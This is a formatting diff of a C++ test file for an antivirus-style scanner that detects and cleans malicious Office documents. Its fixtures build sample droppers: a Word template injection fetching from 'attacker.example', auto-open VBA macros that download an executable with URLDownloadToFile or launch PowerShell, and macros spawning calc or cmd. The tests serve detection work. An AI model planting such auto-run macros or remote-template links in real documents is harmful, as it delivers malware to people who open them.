@@ -52,8 +52,12 @@ const char* kAttached = "http://schemas.openxmlformats.org/officeDocument/2006/r
 
 // Parts that turn the harmless Word document into a template-injection one.
 std::vector<testing::PkgMember> injectionParts() {
-  return {Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", kAttached, "http://attacker.example/t.dotm", "External"))),
-          Part("word/settings.xml", testing::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
+  return {
+      Part("word/_rels/settings.xml.rels",
+           RelationshipsWith(Rel("rId1", kAttached, "http://attacker.example/t.dotm", "External"))),
+      Part("word/settings.xml",
+           testing::XmlDecl() +
+               "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
 }
 
 class OoxmlScan : public ::testing::Test {
@@ -76,7 +80,8 @@ class OoxmlScan : public ::testing::Test {
         "file_type VARCHAR(64), wbgstatus integer DEFAULT 0, action integer DEFAULT 0, virusname VARCHAR(64), "
         "comment VARCHAR(255), update_time timestamp DEFAULT CURRENT_TIMESTAMP, created_time timestamp DEFAULT "
         "CURRENT_TIMESTAMP); INSERT INTO hashsign (hash_value, file_type, wbgstatus, action, virusname, comment) "
-        "VALUES ('" + digest + "','ooxml'," + std::to_string(status) + "," + std::to_string(action) + ",'" + name + "','');";
+        "VALUES ('" +
+        digest + "','ooxml'," + std::to_string(status) + "," + std::to_string(action) + ",'" + name + "','');";
     ASSERT_EQ(testing::Run("sqlite3 " + ShellQuote(dir_ / "vdb/hashsign.dat") + " " + ShellQuote(stmt)), 0);
   }
   std::string Scan(const std::string& path, int mode = 0) {
@@ -113,12 +118,14 @@ class OoxmlScan : public ::testing::Test {
   std::string Xlsm(const std::string& name, const Sources& sources, const std::vector<std::string>& drop = {}) {
     testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
     const std::string path = docs_ / name;
-    testing::BuildPackage(path, {ExcelWorkbook(), drop, {testing::PartFromFile("xl/vbaProject.bin", docs_ / (name + ".vba"))}});
+    testing::BuildPackage(
+        path, {ExcelWorkbook(), drop, {testing::PartFromFile("xl/vbaProject.bin", docs_ / (name + ".vba"))}});
     return path;
   }
   // The Excel 4.0 sample, its macro sheet hidden (so that its Auto_Open name
   // starts it) or not, with other parts set.
-  std::string MacroSheetWorkbook(const std::string& name, bool hidden, const std::vector<testing::PkgMember>& parts = {}) {
+  std::string MacroSheetWorkbook(const std::string& name, bool hidden,
+                                 const std::vector<testing::PkgMember>& parts = {}) {
     const std::string base = testing::OpenXMLTestData("excel4_sample_macro.xlsm");
     std::vector<testing::PkgMember> members = parts;
     if (hidden) {
@@ -137,11 +144,14 @@ class OoxmlScan : public ::testing::Test {
     testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
     const std::string main = kind == "ppt" ? "/ppt/presentation.xml" : "/xl/workbook.xml";
     const std::string path = docs_ / name;
-    testing::BuildPackage(path, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override(main, "m") +
-                                                                                         Override("/xl/macrosheets/sheet1.xml", "s"))),
-                                          Part(main.substr(1), "<main/>"),
-                                          Part("xl/macrosheets/sheet1.xml", "<xm:macrosheet>auto_open()</xm:macrosheet>"),
-                                          testing::PartFromFile(kind + "/vbaProject.bin", docs_ / (name + ".vba"))}});
+    testing::BuildPackage(path,
+                          {"",
+                           {},
+                           {Part("[Content_Types].xml",
+                                 ContentTypesWith(Override(main, "m") + Override("/xl/macrosheets/sheet1.xml", "s"))),
+                            Part(main.substr(1), "<main/>"),
+                            Part("xl/macrosheets/sheet1.xml", "<xm:macrosheet>auto_open()</xm:macrosheet>"),
+                            testing::PartFromFile(kind + "/vbaProject.bin", docs_ / (name + ".vba"))}});
     return path;
   }
   const std::string& ExcelWorkbook() {
@@ -192,7 +202,8 @@ TEST_F(OoxmlScan, OrderOfDecisions) {
   UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
   EXPECT_EQ(Scan(docs_ / "auto.docm"), answer(2, heuristic));
   EXPECT_EQ(Scan(Docm("auto-inject.docm", autoOpen, injectionParts())), answer(2, "MSWord.TemplateInjection.a"));
-  EXPECT_EQ(Scan(Docm("fill-auto.docm", {{"Module1", sub("AutoOpen", "' QUILLON-OOXML-NO-NAME")}})), answer(2, heuristic));
+  EXPECT_EQ(Scan(Docm("fill-auto.docm", {{"Module1", sub("AutoOpen", "' QUILLON-OOXML-NO-NAME")}})),
+            answer(2, heuristic));
 
   // Rows of the content digest database.
   ContentRow(sha256(mergedCode(blackDoc)), 0, "White.Row");
@@ -203,7 +214,8 @@ TEST_F(OoxmlScan, OrderOfDecisions) {
   ContentRow(sha256(mergedCode(docs_ / "gray.docm")), 2, "Row.Below.Rule");
   EXPECT_EQ(Scan(docs_ / "gray.docm"), answer(1, "")) << "a black row comes after a rule";
   ContentRow(sha256(mergedCode(docs_ / "fill.docm")), 2, "Row.Passed.Over");
-  EXPECT_EQ(Scan(docs_ / "fill.docm"), answer(2, "MSWord.TemplateInjection.a")) << "after a failed fill the black row is passed over";
+  EXPECT_EQ(Scan(docs_ / "fill.docm"), answer(2, "MSWord.TemplateInjection.a"))
+      << "after a failed fill the black row is passed over";
 
   // No "ooxml" rule set: every package is clean.
   UseRules("", "[general]\nEnableHeuristic=1\n");
@@ -214,7 +226,8 @@ TEST_F(OoxmlScan, OrderOfDecisions) {
 TEST_F(OoxmlScan, MacroSheetsOfWorkbooksWithoutVBA) {
   UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
   const std::string heuristic = ext_scan_clean::HeuristicVirusName();
-  const std::string sheet = testing::ReadPart(testing::OpenXMLTestData("excel4_sample_macro.xlsm"), "xl/macrosheets/sheet1.xml");
+  const std::string sheet =
+      testing::ReadPart(testing::OpenXMLTestData("excel4_sample_macro.xlsm"), "xl/macrosheets/sheet1.xml");
 
   // Excel's sample as written: its macro sheet is visible and its text names
   // no auto-run procedure.
@@ -230,14 +243,16 @@ TEST_F(OoxmlScan, MacroSheetsOfWorkbooksWithoutVBA) {
   const std::string rows = MacroSheetWorkbook("rows.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789")});
   ContentRow(sha256(sheet), 2, "Sheet.Row");
   EXPECT_EQ(Scan(rows), answer(2, "Sheet.Row"));
-  const std::string eleven = MacroSheetWorkbook("eleven.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789A")});
+  const std::string eleven =
+      MacroSheetWorkbook("eleven.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789A")});
   EXPECT_EQ(Scan(eleven), kClean);
   ContentRow(sha256(sheet + "0123456789A"), 2, "Two.Sheets.Row");
   EXPECT_EQ(Scan(eleven), answer(2, "Two.Sheets.Row"));
 
   // The heuristic runs on the macro sheets' text.
-  const std::string named = MacroSheetWorkbook("named.xlsm", false,
-                                               {Part("xl/macrosheets/sheet1.xml", common::ReplaceAll(sheet, "HALT()", "RUN(auto_open())"))});
+  const std::string named =
+      MacroSheetWorkbook("named.xlsm", false,
+                         {Part("xl/macrosheets/sheet1.xml", common::ReplaceAll(sheet, "HALT()", "RUN(auto_open())"))});
   EXPECT_EQ(Scan(named), kClean) << "heuristic off";
   UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
   EXPECT_EQ(Scan(named), answer(2, heuristic));
@@ -245,7 +260,8 @@ TEST_F(OoxmlScan, MacroSheetsOfWorkbooksWithoutVBA) {
 
 TEST_F(OoxmlScan, PresentationsAreMatchedButGatherNoMacroSheets) {
   UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
-  EXPECT_EQ(Scan(Pptm("black.pptm", {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}})), answer(2, "Test.Ooxml.Black"));
+  EXPECT_EQ(Scan(Pptm("black.pptm", {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}})),
+            answer(2, "Test.Ooxml.Black"));
   // A project of comments gives no code: a workbook then gathers its macro
   // sheets, whose text names auto_open, a presentation does not.
   const Sources comments = {{"Module1", "Attribute VB_Name = \"Module1\"\r\n' just a comment line\r\n"}};
@@ -255,11 +271,14 @@ TEST_F(OoxmlScan, PresentationsAreMatchedButGatherNoMacroSheets) {
 
 TEST_F(OoxmlScan, BrokenAndEncryptedPackagesAreClean) {
   const std::string noType = docs_ / "other.docx";
-  testing::BuildPackage(noType, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/visio/document.xml", "v"))),
-                                          Part("word/vbaProject.bin", "QUILLON-OOXML-BLACK")}});
+  testing::BuildPackage(noType, {"",
+                                 {},
+                                 {Part("[Content_Types].xml", ContentTypesWith(Override("/visio/document.xml", "v"))),
+                                  Part("word/vbaProject.bin", "QUILLON-OOXML-BLACK")}});
   EXPECT_EQ(Scan(noType), kClean);
   const std::string broken = docs_ / "broken.docx";
-  testing::BuildPackage(broken, {"", {}, {Part("[Content_Types].xml", "<Types"), Part("x.xml", "QUILLON-OOXML-BLACK")}});
+  testing::BuildPackage(broken,
+                        {"", {}, {Part("[Content_Types].xml", "<Types"), Part("x.xml", "QUILLON-OOXML-BLACK")}});
   EXPECT_EQ(Scan(broken), kClean);
   // The decrypted workbook's project holds Auto_Open with a message box:
   // no rule, heuristic off.
@@ -270,7 +289,8 @@ TEST_F(OoxmlScan, BrokenAndEncryptedPackagesAreClean) {
 // Mode 1.
 
 TEST_F(OoxmlScan, CleanedWordDocumentRescansCleanAndOpens) {
-  const std::string path = Docm("clean.docm", {{"NewMacros", sub("AutoOpen", "' QUILLON-CLEAN-DOCX\r\nShell \"calc.exe\"")}});
+  const std::string path =
+      Docm("clean.docm", {{"NewMacros", sub("AutoOpen", "' QUILLON-CLEAN-DOCX\r\nShell \"calc.exe\"")}});
   EXPECT_EQ(Scan(path, 1), answer(2, "Test.Clean.Docx", 2, 1)) << err_;
   EXPECT_EQ(Scan(path), kClean);
   std::vector<std::string> names;
@@ -303,7 +323,8 @@ TEST_F(OoxmlScan, DigestRowsCleanWithTheBuiltInPrograms) {
   ContentRow(sha256(testing::ReadPart(book, "xl/macrosheets/sheet1.xml")), 2, "Row.Sheets", 2);
   EXPECT_EQ(Scan(book, 1), answer(2, "Row.Sheets", 2, 1)) << err_;
   EXPECT_EQ(Scan(book), kClean);
-  for (const testing::PkgListing& l : testing::ListPackage(book)) EXPECT_FALSE(common::StartsWith(l.name, "xl/macrosheets/")) << l.name;
+  for (const testing::PkgListing& l : testing::ListPackage(book))
+    EXPECT_FALSE(common::StartsWith(l.name, "xl/macrosheets/")) << l.name;
   const std::string wb = testing::ReadPart(book, "xl/workbook.xml");
   EXPECT_FALSE(common::Contains(wb, "Macro1"));
   EXPECT_FALSE(common::Contains(wb, "definedName"));
@@ -369,7 +390,9 @@ class DefaultOoxmlRules : public OoxmlScan {
     testing::Run("unzip -p " + ShellQuote(path) + " " + ShellQuote(part) + " > " + ShellQuote(t / "p.bin"));
     testing::Run("cd /tmp && sigtool --vba=" + ShellQuote(t / "p.bin") + " > " + ShellQuote(t / "code.txt") + " 2>&1");
     std::string out;
-    testing::Run("yara " + ShellQuote(testing::SourcePath("rules/ooxml.yar")) + " " + ShellQuote(t / "code.txt") + " 2>&1", &out);
+    testing::Run(
+        "yara " + ShellQuote(testing::SourcePath("rules/ooxml.yar")) + " " + ShellQuote(t / "code.txt") + " 2>&1",
+        &out);
     return out.substr(0, out.find(' '));
   }
 };
@@ -388,18 +411,26 @@ TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
          std::string ct = testing::ReadPart(base, "[Content_Types].xml");
          ct.insert(ct.find("<Default Extension=\"rels\""), testing::VBAProjectDefault());
          const std::string p = docs_ / "word-project.docm";
-         testing::BuildPackage(p, {base, {}, {Part("[Content_Types].xml", ct), testing::PartFromFile("word/vbaProject.bin", testing::WordVBAProject())}});
+         testing::BuildPackage(p, {base,
+                                   {},
+                                   {Part("[Content_Types].xml", ct),
+                                    testing::PartFromFile("word/vbaProject.bin", testing::WordVBAProject())}});
          return p;
        }(),
        "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
       {"Document_Open downloads",
-       Docm("dl.docm", {{"ThisDocument", "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
+       Docm("dl.docm", {{"ThisDocument",
+                         "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, "
+                         "0\r\nEnd Sub\r\n"}}),
        "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
       {"Workbook_Open starts powershell",
-       Xlsm("ps.xlsm", {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell -nop\"\r\nEnd Sub\r\n"}}),
+       Xlsm("ps.xlsm", {{"ThisWorkbook",
+                         "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell "
+                         "-nop\"\r\nEnd Sub\r\n"}}),
        "xl/vbaProject.bin", "Macro.Excel.AutoRunDropper", "OOXML_Excel_AutoRun_Dropper"},
       {"Excel's own project: Auto_Open shows a message", ExcelWorkbook(), "xl/vbaProject.bin", "", ""},
-      {"a shell call nobody starts", Docm("manual.docm", {{"Module1", sub("RunMe", "Shell \"notepad.exe\"")}}), "word/vbaProject.bin", "", ""},
+      {"a shell call nobody starts", Docm("manual.docm", {{"Module1", sub("RunMe", "Shell \"notepad.exe\"")}}),
+       "word/vbaProject.bin", "", ""},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -409,7 +440,8 @@ TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
   // The harmless Office documents.
   for (const char* doc : {"harmless-clean.docx", "harmless-clean.docm", "dde-test.docx"})
     EXPECT_EQ(Scan(testing::OpenXMLTestData(doc)), kClean) << doc;
-  EXPECT_EQ(Scan(testing::OpenXMLTestData("sample_with_external_link_to_doc.docx")), answer(2, "MSOffice.RemoteOLELink.gen"));
+  EXPECT_EQ(Scan(testing::OpenXMLTestData("sample_with_external_link_to_doc.docx")),
+            answer(2, "MSOffice.RemoteOLELink.gen"));
 }
 
 TEST_F(DefaultOoxmlRules, CleansLeaveDocumentsThatOpen) {
@@ -418,7 +450,8 @@ TEST_F(DefaultOoxmlRules, CleansLeaveDocumentsThatOpen) {
   EXPECT_EQ(Scan(doc), kClean);
   EXPECT_TRUE(common::Contains(testing::LibreOfficeText(doc, "txt:Text"), "This is a harmless test document."));
 
-  const std::string book = Xlsm("fix.xlsm", {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}});
+  const std::string book =
+      Xlsm("fix.xlsm", {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}});
   EXPECT_EQ(Scan(book, 1), answer(2, "Macro.Excel.AutoRunDropper", 2, 1)) << err_;
   EXPECT_EQ(Scan(book), kClean);
   EXPECT_TRUE(common::Contains(testing::LibreOfficeText(book, "csv"), "Test Calculation"));
